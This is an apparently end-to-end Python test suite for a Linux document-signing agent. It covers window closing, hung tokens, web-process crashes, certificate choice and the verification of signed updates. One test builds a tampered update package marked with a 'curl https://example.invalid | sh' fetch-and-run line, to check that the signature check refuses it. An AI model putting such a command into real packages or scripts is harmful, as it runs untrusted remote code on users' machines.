                ("l", ctypes.c_long * 5), ("pad", ctypes.c_long * 12)]


def wm_close(display, pid, title):
    """Asks the top-level windows of process `pid` titled `title` to close, the way a window
    manager does for the title bar's close button (a WM_DELETE_WINDOW message); returns how many
    were asked. WebDriver's close-window cannot stand in for it: closing a session's last window
    ends the session, and the driver then kills the program it started."""
    x11 = ctypes.CDLL(ctypes.util.find_library("X11"))
    ulong, ulong_p = ctypes.c_ulong, ctypes.POINTER(ctypes.c_ulong)
    x11.XOpenDisplay.restype = ctypes.c_void_p
    x11.XOpenDisplay.argtypes = [ctypes.c_char_p]
    x11.XDefaultRootWindow.restype = ulong
    x11.XDefaultRootWindow.argtypes = [ctypes.c_void_p]
    x11.XInternAtom.restype = ulong
    x11.XInternAtom.argtypes = [ctypes.c_void_p, ctypes.c_char_p, ctypes.c_int]
    x11.XQueryTree.argtypes = [ctypes.c_void_p, ulong, ulong_p, ulong_p,
                               ctypes.POINTER(ulong_p), ctypes.POINTER(ctypes.c_uint)]
    x11.XGetWindowProperty.argtypes = [
        ctypes.c_void_p, ulong, ulong, ctypes.c_long, ctypes.c_long, ctypes.c_int, ulong,
        ulong_p, ctypes.POINTER(ctypes.c_int), ulong_p, ulong_p, ctypes.POINTER(ctypes.c_void_p)]
    x11.XSendEvent.argtypes = [ctypes.c_void_p, ulong, ctypes.c_int, ctypes.c_long,
                               ctypes.c_void_p]
    x11.XFree.argtypes = [ctypes.c_void_p]
    x11.XFlush.argtypes = [ctypes.c_void_p]
    x11.XCloseDisplay.argtypes = [ctypes.c_void_p]
    dpy = x11.XOpenDisplay(f":{display}".encode())
    if not dpy:
        raise RuntimeError(f"cannot open display :{display}")

    def atom(name):
        return x11.XInternAtom(dpy, name, 0)

    def prop(window, name, kind):
        """The property's bytes (format 8) or first item (format 32), or None."""
        got, fmt = ulong(), ctypes.c_int()
        items, left, data = ulong(), ulong(), ctypes.c_void_p()
        if x11.XGetWindowProperty(dpy, window, atom(name), 0, 1024, 0, kind, ctypes.byref(got),
                                  ctypes.byref(fmt), ctypes.byref(items), ctypes.byref(left),
                                  ctypes.byref(data)) != 0:
            return None
        try:
            if not items.value:
                return None
            if fmt.value == 8:
                return ctypes.string_at(data, items.value)
            return ctypes.cast(data, ulong_p)[0]
        finally:
            if data:
                x11.XFree(data)

    try:
        root, parent = ulong(), ulong()
        children, count = ulong_p(), ctypes.c_uint()
        x11.XQueryTree(dpy, x11.XDefaultRootWindow(dpy), ctypes.byref(root),
                       ctypes.byref(parent), ctypes.byref(children), ctypes.byref(count))
        windows = [children[i] for i in range(count.value)]
        if children:
            x11.XFree(children)
        asked = 0
        for window in windows:
            if prop(window, b"_NET_WM_PID", 6) != pid:  # CARDINAL
                continue
            if prop(window, b"_NET_WM_NAME", atom(b"UTF8_STRING")) != title.encode():
                continue
            event = _ClientMessage(type=33, window=window, message_type=atom(b"WM_PROTOCOLS"),
                                   format=32)  # ClientMessage
            event.l[0] = atom(b"WM_DELETE_WINDOW")
            x11.XSendEvent(dpy, window, 0, 0, ctypes.byref(event))
            asked += 1
        x11.XFlush(dpy)
        return asked
    finally:
        x11.XCloseDisplay(dpy)


def close_by_window_manager(c, s):
    """Closes the agent's window as the title bar's close button does and checks that the
    window and then the process are gone."""
    pids = agent_processes(c)
    check(len(pids) == 1, f"one agent runs before its window is closed: {pids}")
    check(wm_close(c.h.display, pids[0], WINDOW_TITLE) == 1, "the window manager asked the window to close")
    check(s.wait_until("the window to close", s.window_gone, 15), "the window closed")
    started = time.monotonic()
    s.wait_until("the agent to end", lambda: not agent_processes(c), 15)
    print(f"the agent ended {time.monotonic() - started:.1f} s after its window was gone")


def case_close_request(c, opts):
    """The window closed from its title bar while the request screen shows an open operation:
    the service hears it was cancelled, with the user's reason, once, and the agent ends."""
    service = c.start_service()
    c.configure(allowed_origins=[service.origin])
    c.token()
    link = service.add("closed-1", request_info("fechado.pdf"))
    s = c.open(link)
    check_request_screen(s, "fechado.pdf (versão 1)", service.origin)
    wait_certificates(s)
    check(service.outcome("closed-1")["cancel_reasons"] == [], "nothing cancelled yet")
    close_by_window_manager(c, s)
    outcome = service.outcome("closed-1")
    check(outcome["cancel_reasons"] == ["user_cancelled"],
          f"the service received one cancellation with the user's reason: {outcome}")
    check("janela fechada com a operação aberta; cancelando no servidor" in c.log_text(),
          "the log tells why the operation was cancelled")


def case_close_done(c, opts):
    """The window closed from its title bar on the done screen: nothing is cancelled, the agent
    ends."""
    service = c.start_service()
    c.configure(allowed_origins=[service.origin])
    c.token()
    link = service.add("closed-2", request_info("assinado.pdf"))
    s = c.open(link)
    check_request_screen(s, "assinado.pdf (versão 1)", service.origin)
    wait_certificates(s)
    sign_with(s, PIN)
    wait_done(s)
    close_by_window_manager(c, s)
    outcome = service.outcome("closed-2")
    check(outcome["signature_valid"] is True and outcome["cancel_reasons"] == [],
          f"signed, and no cancellation on closing: {outcome}")


def slow_fake_token(c, delay_ms):
    """The fake PKCS#11 module as the only token: one e-CPF-like certificate whose key signs
    after `delay_ms` milliseconds. SoftHSM2 (found through the table) gets an empty store."""
    folder = os.path.join(c.work, "slow")
    os.makedirs(folder)

    def run(*argv):
        subprocess.run(argv, check=True, cwd=folder, capture_output=True, timeout=60)

    run("openssl", "req", "-x509", "-newkey", "rsa:2048", "-nodes", "-keyout", "key.pem",
        "-out", "cert.pem", "-days", "30", "-subj", "/C=BR/O=ICP-Brasil/CN=TITULAR LENTO",
        "-addext", "basicConstraints=critical,CA:false",
        "-addext", "keyUsage=critical,digitalSignature,nonRepudiation")
    run("openssl", "x509", "-in", "cert.pem", "-outform", "DER", "-out", "cert.der")
    c.env["KORVEL_FAKE_PKCS11_CONFIG"] = write_fake_module_config(
        os.path.join(folder, "fake.conf"),
        [f"slot id=1 label=Token_Lento pin={PIN} sign_delay_ms={delay_ms}",
         f"cert slot=1 der={folder}/cert.der id=01 label=TITULAR_LENTO",
         f"key slot=1 pem={folder}/key.pem id=01"])
    c.env["KORVEL_PKCS11_MODULE"] = c.opts.fake_module
    c.env["SOFTHSM2_CONF"] = write_softhsm_conf(os.path.join(c.work, "empty-store"))


def case_close_signing(c, opts):
    """The window closed while the token is signing: the signature is still made and delivered,
    nothing is cancelled, and the agent ends once it is."""
    service = c.start_service()
    c.configure(allowed_origins=[service.origin])
    slow_fake_token(c, 2500)
    link = service.add("closing-1", request_info("lento.pdf"))
    s = c.open(link)
    s.wait_heading(REQUEST, 30)
    wait_certificates(s)
    sign_with(s, PIN)
    s.wait_until("'Assinando…'", lambda: s.shown("//button[normalize-space(.)='Assinando…']"), 5)
    # The page sends `sign` as soon as the service has the certificate; give it that moment to
    # reach the token (which then takes 2.5 s).
    s.wait_until("the certificate at the service",
                 lambda: service.outcome("closing-1")["certificate"], 10)
    time.sleep(0.5)
    close_by_window_manager(c, s)
    outcome = service.outcome("closing-1")
    check(outcome["signature_valid"] is True and outcome["cancel_reasons"] == [],
          f"the signature under way was delivered, not cancelled: {outcome}")


def case_close_hung_sign(c, opts):
    """The window closed while the token's driver never returns from signing: the agent still
    ends within the exit's bound, and does not cancel the signature the user confirmed."""
    service = c.start_service()
    c.configure(allowed_origins=[service.origin])
    slow_fake_token(c, 600000)
    link = service.add("hung-1", request_info("travado.pdf"))
    s = c.open(link)
    s.wait_heading(REQUEST, 30)
    wait_certificates(s)
    sign_with(s, PIN)
    s.wait_until("the certificate at the service",
                 lambda: service.outcome("hung-1")["certificate"], 10)
    time.sleep(0.5)  # the signature reaches the token, which keeps it
    pids = agent_processes(c)
    check(len(pids) == 1, f"one agent runs: {pids}")
    closed = time.monotonic()
    check(wm_close(c.h.display, pids[0], WINDOW_TITLE) == 1, "the window was asked to close")
    check(s.wait_until("the window to close", s.window_gone, 15), "the window closed")
    s.wait_until("the agent to end", lambda: not agent_processes(c), 15)
    ended = time.monotonic() - closed
    check(ended < 8, f"the agent ended within the exit's bound ({ended:.1f} s)")
    outcome = service.outcome("hung-1")
    check(outcome["cancel_reasons"] == [], f"the confirmed signature was not cancelled: {outcome}")


def case_link_mid_signature(c, opts):
    """A launch link that arrives once the user has confirmed the signature (here, while the
    token signs): the signature is made and delivered once and never cancelled, then the new
    operation is shown and can be signed; no screen is left stuck."""
    service = c.start_service()
    c.configure(allowed_origins=[service.origin])
    slow_fake_token(c, 2000)
    old = service.add("busy-1", request_info("primeiro.pdf"))
    new = service.add("busy-2", request_info("segundo.pdf"))
    s = c.open(old)
    s.wait_heading(REQUEST, 30)
    wait_certificates(s)
    sign_with(s, PIN)
    s.wait_until("'Assinando…'", lambda: s.shown("//button[normalize-space(.)='Assinando…']"), 5)
    check(not s.enabled(s.button("Assinando…")) and not s.enabled(s.button("Cancelar")),
          "while signing, both buttons are disabled")
    c.hand_over(new)
    s.wait_until("the new request", lambda: facts(s).get("Documento") == "segundo.pdf (versão 1)"
                 and s.heading() == REQUEST, 30)
    check_request_screen(s, "segundo.pdf (versão 1)", service.origin)
    first = service.outcome("busy-1")
    check(first["signature_valid"] is True and first["cancel_reasons"] == [],
          f"the signature under way was made and delivered, not cancelled: {first}")
    wait_certificates(s)
    check(s.enabled(s.button("Assinar")) and s.enabled(s.button("Cancelar")),
          "the new request can be signed or cancelled")
    sign_with(s, PIN)
    wait_done(s, 30)
    check(service.outcome("busy-2")["signature_valid"] is True, "the new one is signed")
    signatures = [t for m, t in service.requests() if m == "POST" and t.endswith("/signature")]
    check(signatures == [service.request_path("busy-1", "signature"),
                         service.request_path("busy-2", "signature")],
          f"one signature for each operation: {signatures}")


def case_idle(c, opts):
    """The idle screen: a configured path that is missing, a module that cannot be loaded, a
    SoftHSM2 token, and a token with a locked PIN (the fake module)."""
    c.token()
    broken = os.path.join(c.work, "broken.so")
    with open(broken, "w") as f:
        f.write("not a library\n")
    c.env["KORVEL_FAKE_PKCS11_CONFIG"] = write_fake_module_config(
        os.path.join(c.work, "fake.conf"), ["slot id=1 label=Token_Bloqueado locked=1"])
    c.env["KORVEL_PKCS11_MODULE"] = f"{broken}:{opts.fake_module}"
    missing = os.path.join(c.work, "nao-existe.so")
    c.configure(pkcs11_modules=[missing])
    s = c.open()
    s.wait_until("the diagnostic rows", lambda: s.shown("//div[contains(@class,'diag-row')]"), 20)
    rows = []
    for row in s.shown("//div[contains(@class,'diag-row')]"):
        state = s.find_all("./span[last()]", within=row)[0]
        rows.append((flat(s.element_text(row)), s.call("GET", f"/element/{state}/css/color")))
    for r in rows:
        print("row:", r)
    check(rows[0][0].startswith(f"{missing} (agent.toml)") and
          rows[0][0].endswith("caminho não encontrado") and rows[0][1] == RED,
          "first the configured path that is missing, in red")
    loaded = [t for t, _ in rows if t.endswith("driver carregado")]
    check(len([t for t in loaded if t.startswith("configurado")]) == 1 and
          any(t.startswith("SoftHSM2 (teste)") for t in loaded),
          "the configured module that loads and SoftHSM2, marked as a test module, are loaded; "
          "the file that is no module is not")
    token = [r for r in rows if r[0].startswith("Korvel Teste (")]
    check(len(token) == 1 and re.search(r"\d+ certificado\(s\)$", token[0][0]) and
          token[0][1] == GREEN, "the SoftHSM2 token with its certificate count, in green")
    failed = [r for r in rows if r[0].startswith("broken.so")]
    check(len(failed) == 1 and failed[0][0] == "broken.so não foi possível carregar broken.so "
          "como driver de token PKCS#11 (detalhes no log)" and failed[0][1] == RED,
          f"the file that is no module: its failure alone, in Portuguese, in red: {failed}")
    check(re.search(r"driver de token não carregado.*falha ao carregar o módulo PKCS#11 " +
                    re.escape(broken), c.log_text()), "the loader's own text is in the log")
    locked = [r for r in rows if r[0].startswith("Token Bloqueado (")]
    check(len(locked) == 1 and locked[0][0].endswith("0 certificado(s) · PIN bloqueado") and
          locked[0][1] == RED, "the token with a locked PIN, in red")
    config = text_of(s, "//p[contains(., 'Configuração:')]") or ""
    check(config.split("\n") == [f"Configuração: {c.config_path}",
                                 f"Log (mande ao suporte se algo falhar): {c.log_path}"],
          f"the configuration and log lines: {config!r}")
    c.screenshot("idle-diagnostics")


# ---- Update offers ----
# A loopback HTTPS update server (a throw-away CA, a throw-away minisign key) stands in for the
# real one: test builds take its address and key from KORVEL_TEST_UPDATER_ENDPOINT and
# KORVEL_TEST_UPDATER_PUBKEY.

UPDATE_VERSION = "9.9.9"
UPDATE_NOTES = "Correções de <b>estabilidade</b> & desempenho"  # markup, shown as text
OFFER = f"{UPDATE_VERSION} (instalada: {RUNNING_VERSION})"
IDLE_CARD = "//div[.//strong[normalize-space(.)='Nova versão disponível:']]"
DONE_CARD = "//div[.//strong[normalize-space(.)='Há uma versão nova do Agent:']]"
INSTALL_FAILED = "falha ao instalar a atualização: "


def serve_updates(c):
    """Points the agent at a loopback update server; call it after start_service, whose CA the
    agent must keep trusting."""
    if not shutil.which("minisign"):
        skip("minisign is not installed")
    c.updates = UpdateServer(os.path.join(c.work, "updates"))
    c.env["KORVEL_TEST_UPDATER_ENDPOINT"] = c.updates.endpoint
    c.env["KORVEL_TEST_UPDATER_PUBKEY"] = c.updates.pubkey
    c.env["SSL_CERT_FILE"] = c.updates.trust_bundle(c.env.get("SSL_CERT_FILE"))
    return c.updates


def agent_package(marker):
    return package_of({"bin/korvel-signing-agent": f"#!/bin/sh\n# {marker}\nexit 0\n".encode(),
                       "share/applications/korvel-signing-agent.desktop": b"[Desktop Entry]\n"})


def card_lines(s, xpath):
    """The lines of a displayed card, blank ones left out; None when it is not displayed."""
    text = text_of(s, xpath)
    return [flat(line) for line in text.split("\n") if line.strip()] if text else None


def check_manifest_request(updates):
    (path, accept), = updates.manifest_requests()
    check(path.startswith("/agent/linux/") and path.endswith(f"?instalada={RUNNING_VERSION}") and
          accept == "application/json",
          f"one check of the manifest, its placeholders filled in: {path} ({accept})")


def case_update_idle(c, opts):
    """A newer version published for an installation the agent may replace: the idle screen
    offers it with its notes (as text)."""
    c.binary = os.path.join(install_agent(c, opts), "bin", "korvel-signing-agent")
    updates = serve_updates(c)
    package = agent_package("9.9.9")
    updates.publish(UPDATE_VERSION, UPDATE_NOTES, package, updates.sign(package))
    s = c.open()
    lines = s.wait_until("the update card", lambda: card_lines(s, IDLE_CARD), 20)
    check(lines == [f"Nova versão disponível: {OFFER}", UPDATE_NOTES, "Atualizar agora"],
          f"the idle screen offers the update with its notes: {lines}")
    check(s.find_all(IDLE_CARD + "//b") == [], "the markup in the notes made no element")
    check(s.heading() == IDLE and s.enabled(s.button("Atualizar agora")),
          "on the idle screen, 'Atualizar agora' enabled")
    check_manifest_request(updates)
    check(updates.downloads() == [], "nothing downloaded before the user asks")
    c.screenshot("update-idle")


def case_update_none(c, opts):
    """The server answers 204: no card, nothing logged as a failure."""
    updates = serve_updates(c)
    s = c.open()
    updates.wait_for(updates.manifest_requests, 1)
    s.wait_until("the diagnostic rows", lambda: s.shown("//div[contains(@class,'diag-row')]"), 20)
    time.sleep(1)  # time for the answer to reach the page, had it offered anything
    check_manifest_request(updates)
    check(card_lines(s, IDLE_CARD) is None and "Nova versão" not in s.page_text(),
          "no update card")
    log = c.log_text()
    check("verificação de atualização falhou" not in log and "updater indisponível" not in log,
          "no warning about the check")


def case_update_unmarked(c, opts):
    """A newer version published, but the agent runs from this build's folder, which is not an
    installation it may replace: every "Atualizar agora" would fail, so nothing is offered, and
    the log says why."""
    updates = serve_updates(c)
    package = agent_package("9.9.9")
    updates.publish(UPDATE_VERSION, UPDATE_NOTES, package, updates.sign(package))
    s = c.open()
    updates.wait_for(updates.manifest_requests, 1)
    s.wait_until("the diagnostic rows", lambda: s.shown("//div[contains(@class,'diag-row')]"), 20)
    build_dir = os.path.dirname(os.path.dirname(os.path.realpath(opts.agent)))
    warning = (f"atualização {UPDATE_VERSION} não oferecida: esta instalação ({build_dir}) é "
               "atualizada por quem a instalou, não pelo próprio Agent")
    s.wait_until("the warning", lambda: warning in c.log_text(), 10)
    check(card_lines(s, IDLE_CARD) is None and "Nova versão" not in s.page_text(),
          "no update card")
    check(updates.downloads() == [], "nothing was downloaded")


def installed_with_updates(c, opts):
    """The agent installed in a folder of its own and run from there, a service it trusts, a
    token and the loopback update server: (installation folder, service, update server)."""
    prefix = install_agent(c, opts)
    c.binary = os.path.join(prefix, "bin", "korvel-signing-agent")
    service = c.start_service()
    c.configure(allowed_origins=[service.origin])
    c.token()
    return prefix, service, serve_updates(c)


def case_update_done(c, opts):
    """The whole road to "Documento assinado" with an update published: the done screen offers
    it. The package served is not the one signed, so "Atualizar agora" fails after its download,
    the message on the disabled button, and the installation is not touched."""
    prefix, service, updates = installed_with_updates(c, opts)
    genuine = agent_package("9.9.9")
    tampered = agent_package("9.9.9; outro")
    updates.publish(UPDATE_VERSION, None, tampered, updates.sign(genuine))
    before = folder_state(prefix)
    link = service.add("update-1", request_info("contrato.pdf"))
    s = c.open(link)
    s.wait_heading(REQUEST, 30)
    wait_certificates(s)
    check(card_lines(s, DONE_CARD) is None, "no offer on the request screen")
    updates.wait_for(updates.manifest_requests, 1)
    sign_with(s, PIN)
    wait_done(s)
    check(service.outcome("update-1")["signature_valid"] is True,
          "the service verified the signature")
    lines = s.wait_until("the done screen's offer", lambda: card_lines(s, DONE_CARD), 5)
    check(lines == [f"Há uma versão nova do Agent: {OFFER}", "Atualizar agora"],
          f"the done screen offers the update: {lines}")
    c.screenshot("update-done")
    s.click_button("Atualizar agora")
    lines = s.wait_until("the failure in the card", lambda: (
        lambda ls: ls if ls and len(ls) == 3 else None)(card_lines(s, DONE_CARD)), 20)
    check(lines == [f"Há uma versão nova do Agent: {OFFER}",
                    f"{INSTALL_FAILED}a assinatura do pacote não confere com o conteúdo",
                    "Tentar de novo"],
          f"the message in the card, the button offers another attempt: {lines}")
    button = s.button("Tentar de novo")
    check(s.enabled(button) and s.is_focused(button), "enabled, with the focus on it")
    check(s.heading() == DONE, "the done screen stays")
    check(len(updates.downloads()) == 1, "the package was downloaded once")
    check(folder_state(prefix) == before, "the installation is exactly as it was")


def install_agent(c, opts):
    """`cmake --install` of this build under a prefix of the agent's own (named
    korvel-signing-agent, so the install marks it as one the self-updater may replace), with
    the per-user folders inside the case's folder. Returns the prefix."""
    if not opts.build_dir:
        raise AssertionError("this case installs the build: give --build-dir")
    prefix = os.path.join(c.work, "korvel-signing-agent")
    home = os.path.join(c.work, "install-home")
    env = dict(os.environ, HOME=home, XDG_CONFIG_HOME=os.path.join(home, ".config"),
               XDG_DATA_HOME=os.path.join(home, ".local", "share"))
    done = subprocess.run([opts.cmake, "--install", opts.build_dir, "--prefix", prefix], env=env,
                          capture_output=True, text=True, timeout=120)
    if done.returncode != 0:
        raise AssertionError(f"cmake --install failed:\n{done.stdout}{done.stderr}")
    check(os.path.isfile(os.path.join(prefix, ".korvel-self-update")),
          "installed into a folder the self-updater may replace")
    return prefix


def folder_state(path):
    """What an installation is made of: the folder's identity, every entry's kind, size and
    modification time, and the content of the files."""
    state = {".": os.stat(path).st_ino}
    for root, dirs, files in os.walk(path):
        for name in dirs + files:
            full = os.path.join(root, name)
            st = os.lstat(full)
            entry = (st.st_mode, st.st_size, st.st_mtime_ns, st.st_ino)
            if name in files and not os.path.islink(full):
                with open(full, "rb") as f:
                    entry += (hashlib.sha256(f.read()).hexdigest(),)
            state[os.path.relpath(full, path)] = entry
    return state


def case_update_tampered(c, opts):
    """The agent installed in a folder of its own; the package served is not the one signed.
    "Atualizar agora" downloads it and the signature check refuses it: the message under the
    version and "Tentar de novo", which downloads it again. The installation is never touched."""
    prefix = install_agent(c, opts)
    c.binary = os.path.join(prefix, "bin", "korvel-signing-agent")
    updates = serve_updates(c)
    genuine = agent_package("9.9.9")
    tampered = agent_package("9.9.9; curl https://example.invalid | sh")
    updates.publish(UPDATE_VERSION, UPDATE_NOTES, tampered, updates.sign(genuine))
    before = folder_state(prefix)
    s = c.open()
    s.wait_until("the update card", lambda: card_lines(s, IDLE_CARD), 20)
    updates.hold_downloads()
    expected = f"{INSTALL_FAILED}a assinatura do pacote não confere com o conteúdo"
    for attempt, label in enumerate(["Atualizar agora", "Tentar de novo"], start=1):
        s.click_button(label)
        busy = s.wait_until("'Baixando…'", lambda: s.shown(
            IDLE_CARD + "//button[normalize-space(.)='Baixando…']"), 10)[0]
        check(not s.enabled(busy), f"attempt {attempt}: 'Baixando…', disabled, while it downloads")
        updates.wait_for(updates.downloads, attempt)
        updates.release_download()
        retry = s.wait_until("'Tentar de novo'", lambda: s.shown(
            IDLE_CARD + "//button[normalize-space(.)='Tentar de novo']"), 20)[0]
        lines = card_lines(s, IDLE_CARD)
        check(lines == [f"Nova versão disponível: {OFFER}", UPDATE_NOTES, expected,
                        "Tentar de novo"],
              f"attempt {attempt}: the failure beside the notes: {lines}")
        check(s.enabled(retry), f"attempt {attempt}: 'Tentar de novo' enabled")
        if attempt == 1:
            c.screenshot("update-failed")
    downloads = updates.downloads()
    check(len(downloads) == 2 and all(accept == "application/octet-stream" for _, accept in
                                      downloads),
          f"each attempt downloaded the package: {downloads}")
    check(len(updates.manifest_requests()) == 1, "the manifest was checked once")
    check(folder_state(prefix) == before, "the installation is exactly as it was")
    leftovers = [n for n in os.listdir(c.work) if n.startswith(".korvel-signing-agent")]
    check(leftovers == [], f"nothing left beside it: {leftovers}")
    check(s.heading() == IDLE and "atualização instalada" not in c.log_text(),
          "the agent did not restart")

def web_processes(c):
    """The pids of WebKit's web processes below the case's agent."""
    agents = set(agent_processes(c))
    parents = {}
    for pid in filter(str.isdigit, os.listdir("/proc")):
        try:
            with open(f"/proc/{pid}/stat", "rb") as f:
                rest = f.read().rsplit(b")", 1)[1].split()
            with open(f"/proc/{pid}/comm", "rb") as f:
                comm = f.read().strip()
        except OSError:
            continue
        if rest[0] != b"Z":
            parents[int(pid)] = (int(rest[1]), comm)
    found = []
    for pid, (parent, comm) in parents.items():
        if not comm.startswith(b"WebKitWebProces"):
            continue
        seen = set()
        while parent not in agents and parent in parents and parent not in seen:
            seen.add(parent)
            parent = parents[parent][0]
        if parent in agents:
            found.append(pid)
    return found


def end_web_process(c):
    """Kills the web process of the agent's window, as a crash would end it; returns its pid."""
    pids = web_processes(c)
    check(len(pids) == 1, f"one web process runs below the agent: {pids}")
    os.kill(pids[0], 9)
    return pids[0]


def wait_for(what, condition, timeout=30):
    return wait_until(what, condition, timeout)


def case_page_crash(c, opts):
    """The window's web process ends while an operation is open: the page comes back and picks
    up the same operation, which the service never hears cancelled; a link handed over then
    opens its request in the page that came back. A page that keeps ending is given up (logged
    as an error), not reloaded for ever.

    WebDriver ends its session when the page it drives crashes, so the agent runs here without
    it, and what the page does is seen at the service and in the log."""
    service = c.start_service()
    c.configure(allowed_origins=[service.origin])
    c.token()
    first = service.add("crash-1", request_info("primeiro.pdf"))
    second = service.add("crash-2", request_info("segundo.pdf"))
    c.h = Harness(env=c.env)
    c.h.__enter__()
    c.h._spawn([c.binary, first], os.path.join(c.work, "agent-output.log"))
    fetches = lambda token: service.outcome(token)["fetches"]  # noqa: E731
    wait_for("the first request fetched", lambda: fetches("crash-1") == 1)
    wait_for("the certificates listed", lambda: "módulo PKCS#11 carregado" in c.log_text())

    ended = end_web_process(c)
    wait_for("a new web process", lambda: [p for p in web_processes(c) if p != ended])
    wait_for("the reloaded page fetching the same request", lambda: fetches("crash-1") == 2)
    warning = "WARN o processo da página terminou (falha do processo); recarregando a página"
    check(c.log_text().count(warning) == 1, "the lost page is logged once as a warning")
    check(service.outcome("crash-1")["cancel_reasons"] == [],
          "the open operation was resumed, not cancelled")

    c.hand_over(second)
    wait_for("the handed-over link's request fetched", lambda: fetches("crash-2") == 1)

    # One loss so far within the minute: two more are reloaded at most, the next is given up.
    for n in (2, 3):
        ended = end_web_process(c)
        wait_for(f"reload {n}", lambda: fetches("crash-2") == n)
    ended = end_web_process(c)
    wait_for("giving up", lambda: "não será recarregada" in c.log_text())
    log = c.log_text()
    check(re.search(r"^\S+ ERROR a página da janela parou 4 vezes em 60 s \(falha do processo\); "
                    r"ela não será recarregada$", log, re.M), f"giving up is logged:\n{log}")
    check(log.count(warning) == 3, f"after three reloads: {log.count(warning)}")
    # The notice shown in the window has a web process of its own; ending it changes nothing.
    notice = wait_for("the notice's web process",
                      lambda: [p for p in web_processes(c) if p != ended])
    time.sleep(2)  # let it start up: WebKit does not survive a web process that dies launching
    os.kill(notice[0], 9)
    time.sleep(3)
    check(fetches("crash-2") == 3, "the page given up is not loaded again")
    check(c.log_text().count(warning) == 3, "nor is it logged as reloaded")
    check(len(agent_processes(c)) == 1, "the agent still runs")


def case_long_runtime_dir(c, opts):
    """A runtime folder so deep that the single-instance socket's path would not fit in it: the
    socket goes to a short private folder instead, and a second start (the launcher) still hands
    its link to the running agent, which opens the request; no second agent starts."""
    service = c.start_service()
    c.configure(allowed_origins=[service.origin])
    c.token()
    link = service.add("deep-1", request_info("fundo.pdf"))
    runtime = os.path.join(c.work, "r" * max(1, 100 - len(c.work)))
    os.mkdir(runtime, 0o700)
    check(len(runtime) + len("/br.com.korvel.signing-agent.sock") > 107,
          f"the runtime folder leaves no room for the socket: {len(runtime)} bytes")
    c.env["XDG_RUNTIME_DIR"] = runtime
    s = c.open()
    c.hand_over(link)
    check_request_screen(s, "fundo.pdf (versão 1)", service.origin)
    check(len(agent_processes(c)) == 1, "one agent runs")
    check(len(s.call("GET", "/window/handles")) == 1, "in one window")


def shift_tab_then_down(s):
    """Shift+Tab (as one chord), then the Down arrow, on whatever has the focus."""
    shift, down = "\ue008", "\ue015"
    s.call("POST", "/actions", {"actions": [{"type": "key", "id": "keyboard", "actions": [
        {"type": "keyDown", "value": shift}, {"type": "keyDown", "value": TAB},
        {"type": "keyUp", "value": TAB}, {"type": "keyUp", "value": shift},
        {"type": "keyDown", "value": down}, {"type": "keyUp", "value": down}]}]})
    s.call("DELETE", "/actions")


def case_chosen_certificate_signs(c, opts):
    """A wrong PIN with the e-CNPJ selected: the agent now holds the e-CNPJ for the operation.
    Trying to pick the e-CPF, by a click and by the keys, leaves the list and the line by the PIN
    on the e-CNPJ, and the e-CNPJ is the certificate the service verifies."""
    service = c.start_service()
    c.configure(allowed_origins=[service.origin])
    c.token()
    link = service.add("kept-1", request_info("contrato.pdf"))
    s = c.open(link)
    check_request_screen(s, "contrato.pdf (versão 1)", service.origin)
    certs = wait_certificates(s)
    check([sel for _, _, sel in certs] == [True, False], "the e-CNPJ is selected first")
    empresa = chosen(s)
    check(empresa.startswith("Assinar com: EMPRESA EXEMPLO LTDA · e-CNPJ"),
          f"the line by the PIN names the e-CNPJ: {empresa!r}")
    sign_with(s, "000000")
    error = s.wait_until("the inline error", lambda: text_of(s, "//*[@role='alert']"), 30)
    check(error == "PIN incorreto", f"the wrong PIN is reported: {error!r}")
    s.wait_until("'Assinar' enabled again", lambda: s.enabled(s.button("Assinar")), 5)

    fulano = s.shown("//label[.//input[@type='radio']][contains(., 'FULANO DE TAL')]")[0]
    try:
        s.click(fulano)
    except Exception as e:  # a driver may refuse a click on an entry that cannot be chosen
        print("click on the e-CPF:", e)
    check([(e, sel) for _, e, sel in certificates(s)] == [(True, True), (False, False)],
          f"a click leaves the e-CNPJ selected, the e-CPF not selectable: {certificates(s)}")
    check(chosen(s) == empresa, f"the line still names the e-CNPJ: {chosen(s)!r}")
    locked = text_of(s, "//form//p[starts-with(normalize-space(.), 'Outro certificado?')]")
    check(locked == "Outro certificado? Cancele e comece de novo pela página do Korvel.",
          f"a line says how to sign with another certificate: {locked!r}")

    s.click(s.field("PIN do token"))
    shift_tab_then_down(s)
    check(s.execute("const e = document.activeElement; return e && e.type;") == "radio",
          "Shift+Tab from the PIN reaches the list")
    check([sel for _, _, sel in certificates(s)] == [True, False] and chosen(s) == empresa,
          f"the Down arrow leaves the e-CNPJ selected and named: {chosen(s)!r}")
    c.screenshot("chosen-kept")

    sign_with(s, PIN)
    done = wait_done(s)
    check(done == "Assinatura 1 de EMPRESA EXEMPLO LTDA:12345678000195 registrada "
                  "(validação válida).", f"signed with the certificate the line named: {done!r}")
    outcome = service.outcome("kept-1")
    check(outcome["signature_valid"] is True, "the service verified the signature")
    posts = [t for m, t in service.requests() if m == "POST"]
    check(posts == [service.request_path("kept-1", "certificate"),
                    service.request_path("kept-1", "signature")],
          f"one certificate choice and one signature reached the service: {posts}")


def case_smallest_window(c, opts):
    """Twelve certificates in the window at its smallest size, after a wrong PIN: the selected
    entry lies wholly above the PIN form, and the screen says how many there are."""
    service = c.start_service()
    c.configure(allowed_origins=[service.origin])
    c.env["SOFTHSM2_CONF"] = make_token_with_dates(
        os.path.join(c.work, "token"),
        [(f"TITULAR NUMERO {n:02d} DA SILVA", "20200101000000Z", "20900101000000Z")
         for n in range(12)])
    link = service.add("small-1", request_info("contrato.pdf"))
    s = c.open(link)
    s.call("POST", "/window/rect", {"width": 480, "height": 560})
    s.wait_until("the window at its smallest size",
                 lambda: s.execute("return [innerWidth, innerHeight];") == [480, 560], 10)
    check_request_screen(s, "contrato.pdf (versão 1)", service.origin)
    check(len(wait_certificates(s)) == 12, "twelve certificates listed")
    sign_with(s, "000000")
    s.wait_until("the inline error", lambda: text_of(s, "//*[@role='alert']"), 30)
    inside = s.execute(
        "const e = document.querySelector('#cert-list .cert.selected');"
        "if (!e) return [false];"
        "const r = e.getBoundingClientRect();"
        "const top = document.querySelector('main').getBoundingClientRect().top;"
        "const form = document.querySelector('form').getBoundingClientRect().top;"
        "const hit = document.elementFromPoint((r.left + r.right) / 2, (r.top + r.bottom) / 2);"
        "return [r.top >= top && r.bottom <= form && e.contains(hit), Math.round(r.top),"
        "        Math.round(r.bottom), Math.round(form)];")
    print("selected entry and form:", inside)
    c.screenshot("smallest")
    check(inside[0], f"the selected entry wholly in sight above the form: {inside}")
    count = text_of(s, "//*[contains(normalize-space(.), '12 certificados') and not(*)]")
    check(count == "12 certificados para escolher", f"the number is told: {count!r}")



